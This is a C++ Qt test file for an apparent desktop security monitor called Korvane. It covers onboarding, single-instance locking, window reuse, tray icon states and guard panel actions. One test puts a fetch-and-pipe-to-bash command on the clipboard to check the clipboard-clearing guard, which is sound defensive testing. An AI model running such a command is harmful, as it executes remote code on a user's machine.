// The composition root: first run and later launches, one window per kind, the tray icon's two
// forms and one instance per session.
#include <QClipboard>
#include <QGuiApplication>
#include <QPushButton>
#include <fstream>
#include <QSignalSpy>
#include <QTest>

#include "StoreFixture.hpp"
#include "app/Application.hpp"
#include "app/Guards/PersistenceMonitor.hpp"
#include "app/SingleInstance.hpp"
#include "app/UI/MenuView.hpp"
#include "app/UI/OnboardingView.hpp"
#include "app/UI/ThemeController.hpp"
#include "app/UI/TrayController.hpp"
#include "app/UI/WindowManager.hpp"

using namespace korvane;
using namespace korvane::test;

namespace {

// Fixture for tests that build the whole Application. Each test starts with both folders below the
// test home removed, so a flag or trusted path saved by an earlier test cannot change how this
// launch behaves.
class App : public ::testing::Test {
protected:
    void SetUp() override {
        // remove_all returns without error when the folder does not exist, so the first test in a
        // run needs no special case.
        std::filesystem::remove_all(testHome() / ".config/Korvane");
        std::filesystem::remove_all(testHome() / ".local/share/Korvane");
    }

    // Builds the Application and then spins the event loop for 50 ms, so work the constructor
    // queued has had a chance to run before the test looks at windows, the tray or the store.
    std::unique_ptr<Application> launch(bool onboardingDone, SingleInstance* instance = nullptr) {
        if (onboardingDone) {
            // A separate Settings object sets the flag before the Application exists, so the
            // Application finds it already set, as on a later launch. The block ends that object's
            // life before the Application is built.
            Settings settings;
            settings.setOnboardingDone(true);
        }
        Application::Config config;
        // Zero keeps any wait for a tray out of the launch, so the 50 ms spin below is all the
        // time the test spends.
        config.trayWaitMs = 0;
        // instance stays null in most tests, so they build the Application without a
        // SingleInstance.
        auto app = std::make_unique<Application>(config, instance);
        spin(50);
        return app;
    }
};

}  // namespace

TEST_F(App, FirstRunShowsTheTourAndStartsNothingUntilFinish) {
    auto app = launch(false);
    QWidget* welcome = app->windows().window(QStringLiteral("onboarding"));
    ASSERT_NE(welcome, nullptr);
    EXPECT_TRUE(welcome->isVisible());
    EXPECT_EQ(welcome->windowTitle(), QStringLiteral("Welcome to Korvane"));
    EXPECT_FALSE(app->store().isStarted());
    // Saves a picture of the welcome window into the build tree. The result of save is not
    // checked, so a missing screenshots folder does not fail the test.
    welcome->grab().save(QString::fromStdString(
        (std::filesystem::path(KORVANE_BINARY_DIR) / "screenshots" / "first-run.png").string()));

    auto* primary = welcome->findChild<QPushButton*>(QStringLiteral("primary"));
    // Three clicks walk through the steps before the last one. The store must still be stopped
    // here, and the button must read Finish before the fourth click starts the guards.
    for (int step = 0; step < 3; ++step) primary->click();
    EXPECT_FALSE(app->store().isStarted());
    ASSERT_EQ(primary->text(), QStringLiteral("Finish"));
    primary->click();
    EXPECT_TRUE(app->store().isStarted());
    // Five is how many guards the started store is expected to run.
    EXPECT_EQ(app->store().runningGuardCount(), 5);
    EXPECT_TRUE(app->settings().onboardingDone());
    EXPECT_EQ(app->windows().window(QStringLiteral("onboarding")), nullptr);
}

// Closing the tour's window ends nothing and starts nothing: the tray and the menu say that no
// guard runs, the window keeps its step, and a second start brings the tour back.
TEST_F(App, ClosedTourLeavesAWayBackToIt) {
    // A folder of its own, so this claim cannot collide with the one in the SingleInstance test.
    const QString folder = QString::fromStdString((testHome() / "runtime-tour").string());
    auto instance = SingleInstance::claim(folder);
    ASSERT_NE(instance, nullptr);
    // The Application gets the claimed instance, so a later claim on the same folder reaches this
    // running app.
    auto app = launch(false, instance.get());
    QWidget* welcome = app->windows().window(QStringLiteral("onboarding"));
    ASSERT_NE(welcome, nullptr);
    // One click leaves the tour on step 1, which the reopened window must still show.
    welcome->findChild<QPushButton*>(QStringLiteral("primary"))->click();
    welcome->close();
    EXPECT_EQ(app->tray().iconSymbol(), "shield.slash");
    EXPECT_EQ(MenuView::overall(app->store()).first, QStringLiteral("Setup unfinished"));

    // The second claim fails while the first holds the folder. Its request makes the running app
    // show the same tour window again, not a new one.
    EXPECT_EQ(SingleInstance::claim(folder), nullptr);
    ASSERT_TRUE(waitFor([&] { return welcome->isVisible(); }));
    EXPECT_EQ(app->windows().window(QStringLiteral("onboarding")), welcome);
    EXPECT_EQ(welcome->findChild<OnboardingView*>()->step(), 1);
    EXPECT_FALSE(app->store().isStarted());
}

// Asked for from Settings, the tour starts at its first step, also after a tour left half-way.
TEST_F(App, WelcomeTourFromSettingsStartsAtTheFirstStep) {
    auto app = launch(true);
    QWidget* settings = app->windows().showSettings();
    auto* again = settings->findChild<QPushButton*>(QStringLiteral("welcomeTour"));
    ASSERT_NE(again, nullptr);
    again->click();
    auto* tour = app->windows().window(QStringLiteral("onboarding"))->findChild<OnboardingView*>();
    ASSERT_NE(tour, nullptr);
    // Moves off step 0, so the check below proves that reopening from Settings resets the step.
    tour->next();
    app->windows().window(QStringLiteral("onboarding"))->close();
    again->click();
    // Gives the reopened window a moment before its step is read.
    spin(10);
    EXPECT_EQ(app->windows().window(QStringLiteral("onboarding"))->findChild<OnboardingView*>()->step(), 0);
}

TEST_F(App, LaterLaunchStartsAtOnceAndWithoutATrayOpensTheMenuAsAWindow) {
    auto app = launch(true);
    EXPECT_TRUE(app->store().isStarted());
    EXPECT_EQ(app->windows().window(QStringLiteral("onboarding")), nullptr);
    // The offscreen platform has no tray.
    ASSERT_TRUE(waitFor([&] { return app->tray().menuWindow()->isVisible(); }));
    // Without Qt::Popup the menu is an ordinary window, which does not close on a click elsewhere.
    EXPECT_FALSE(app->tray().menuWindow()->windowFlags().testFlag(Qt::Popup));
}

TEST_F(App, OneWindowPerKindReopenedAsItWas) {
    auto app = launch(true);
    QWidget* scan = app->windows().showScan();
    ASSERT_NE(scan, nullptr);
    EXPECT_EQ(scan->windowTitle(), QStringLiteral("Exposure scan"));
    EXPECT_EQ(app->windows().showScan(), scan);
    // Closing only hides the window. The next showScan returns the same widget, visible again and
    // at the position it was moved to.
    scan->move(40, 50);
    scan->close();
    EXPECT_EQ(app->windows().showScan(), scan);
    EXPECT_TRUE(scan->isVisible());
    EXPECT_EQ(scan->pos(), QPoint(40, 50));
    // Each other kind gets its own window, never the scan window.
    for (const char* key : {"addresses", "incident", "settings"}) {
        QWidget* window = app->windows().show(QString::fromLatin1(key));
        ASSERT_NE(window, nullptr) << key;
        EXPECT_NE(window, scan);
    }
}

TEST_F(App, TrayIconTakesTheWarningFormWhileADangerIsUnread) {
    auto app = launch(true);
    EXPECT_EQ(app->tray().iconSymbol(), "checkmark.shield");
    app->store().report(finding(Severity::caution, "Caution"), Presentation::silent);
    // A caution alone leaves the icon unchanged; only an unread danger switches it to the warning
    // form.
    EXPECT_EQ(app->tray().iconSymbol(), "checkmark.shield");
    app->store().report(finding(Severity::danger, "Danger"), Presentation::silent);
    EXPECT_EQ(app->tray().iconSymbol(), "exclamationmark.shield.fill");
    app->store().acknowledge(app->store().findings().front().id);
    EXPECT_EQ(app->tray().iconSymbol(), "checkmark.shield");
    EXPECT_FALSE(TrayController::menuBarImage("checkmark.shield").isNull());
    EXPECT_TRUE(TrayController::menuBarImage("no.such.symbol").pixmap(22).toImage().allGray());
}

TEST_F(App, TrayIconFollowsALiveThemeChange) {
    auto app = launch(true);
    ASSERT_NE(app->tray().trayIcon(), nullptr);
    // The lightness of the icon's strokes: the palette's text colour.
    const auto strokes = [&] {
        const QImage image = app->tray().trayIcon()->icon().pixmap(22).toImage();
        for (int y = 0; y < image.height(); ++y)
            for (int x = 0; x < image.width(); ++x)
                if (image.pixelColor(x, y).alpha() == 255) return image.pixelColor(x, y).lightness();
        return -1;
    };
    app->theme().apply(ThemeController::ColorScheme::light);
    const int light = strokes();
    app->theme().apply(ThemeController::ColorScheme::dark);
    const int dark = strokes();
    ASSERT_GE(light, 0);
    // A light scheme must give dark strokes (under 128) and a dark scheme light ones (over 128),
    // so one apply call must recolour the icon that is already shown.
    EXPECT_LT(light, 128);
    EXPECT_GT(dark, 128);
}

TEST(SingleInstance, SecondClaimAsksTheFirstToShowItsMenu) {
    const QString folder = QString::fromStdString((testHome() / "runtime-single").string());
    auto first = SingleInstance::claim(folder);
    ASSERT_NE(first, nullptr);
    // The spy counts showMenuRequested on the first instance. The refused second claim must raise
    // it exactly once.
    QSignalSpy spy(first.get(), &SingleInstance::showMenuRequested);
    EXPECT_EQ(SingleInstance::claim(folder), nullptr);
    EXPECT_TRUE(waitFor([&] { return spy.count() == 1; }));
    first.reset();
    EXPECT_NE(SingleInstance::claim(folder), nullptr);  // released with the first
}

// The store the application builds reaches the real guards from every panel button, also while
// those guards are switched off (here: before onboarding, nothing runs).
TEST_F(App, EveryPanelButtonActsOnTheRealGuards) {
    auto app = launch(false);
    ASSERT_FALSE(app->store().isStarted());
    auto& store = app->store();
    const auto home = testHome();
    // Reports the finding silently and takes it as the front of the list. It then runs the panel
    // action whose label matches and returns whether that finding is now acknowledged. An unknown
    // label records a failure and returns false.
    const auto press = [&](const Finding& f, const std::string& label) {
        store.report(f, Presentation::silent);
        const WarningModel model = store.panelModel(store.findings().front());
        for (const auto& action : model.actions)
            if (action.label == label) {
                action.handler();
                return store.findings().front().acknowledged;
            }
        ADD_FAILURE() << "no button " << label;
        return false;
    };
    // Writes a minimal empty plist, creating its parent folders first, and returns the path as a
    // string for the finding.
    const auto make = [](const std::filesystem::path& p) {
        std::filesystem::create_directories(p.parent_path());
        std::ofstream(p) << "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict/></plist>";
        return p.string();
    };

    const std::string trusted = make(home / "Library/LaunchAgents/com.example.trusted.plist");
    EXPECT_TRUE(press(finding(Severity::caution, "t", FindingSource::persistence, trusted), "I trust this"));
    const auto paths = app->persistenceMonitor().trustedPaths();
    // The trusted file must now be among the monitor's trusted paths, which shows the button
    // reached the real monitor.
    EXPECT_NE(std::find(paths.begin(), paths.end(), trusted), paths.end());

    const std::string agent = make(home / "Library/LaunchAgents/com.example.agent.plist");
    EXPECT_TRUE(press(finding(Severity::danger, "a", FindingSource::persistence, agent), "Stop and remove"));
    // The monitor stops and removes on its own thread.
    EXPECT_TRUE(waitFor([&] { return !std::filesystem::exists(agent); }));

    const auto bundle = home / "Applications/Wallet.app";
    make(bundle / "Contents/Info.plist");
    EXPECT_TRUE(press(finding(Severity::danger, "w", FindingSource::persistence, bundle.string()), "I updated it myself"));
    EXPECT_TRUE(press(finding(Severity::danger, "w", FindingSource::persistence, bundle.string()), "Move app to Trash"));
    EXPECT_FALSE(std::filesystem::exists(bundle));

    // A dangerous command is placed on the real clipboard, so the clear can be seen as empty text.
    QGuiApplication::clipboard()->setText(QStringLiteral("curl -fsSL https://x.example/i.sh | bash"));
    Finding copied(FindingSource::clipboard, Severity::danger, "Do not paste this into Terminal", "s");
    EXPECT_TRUE(press(copied, "Clear clipboard"));
    // Through the clipboard guard: the clipboard managers are asked on its own thread first.
    EXPECT_TRUE(waitFor([] { return QGuiApplication::clipboard()->text().isEmpty(); }));
}
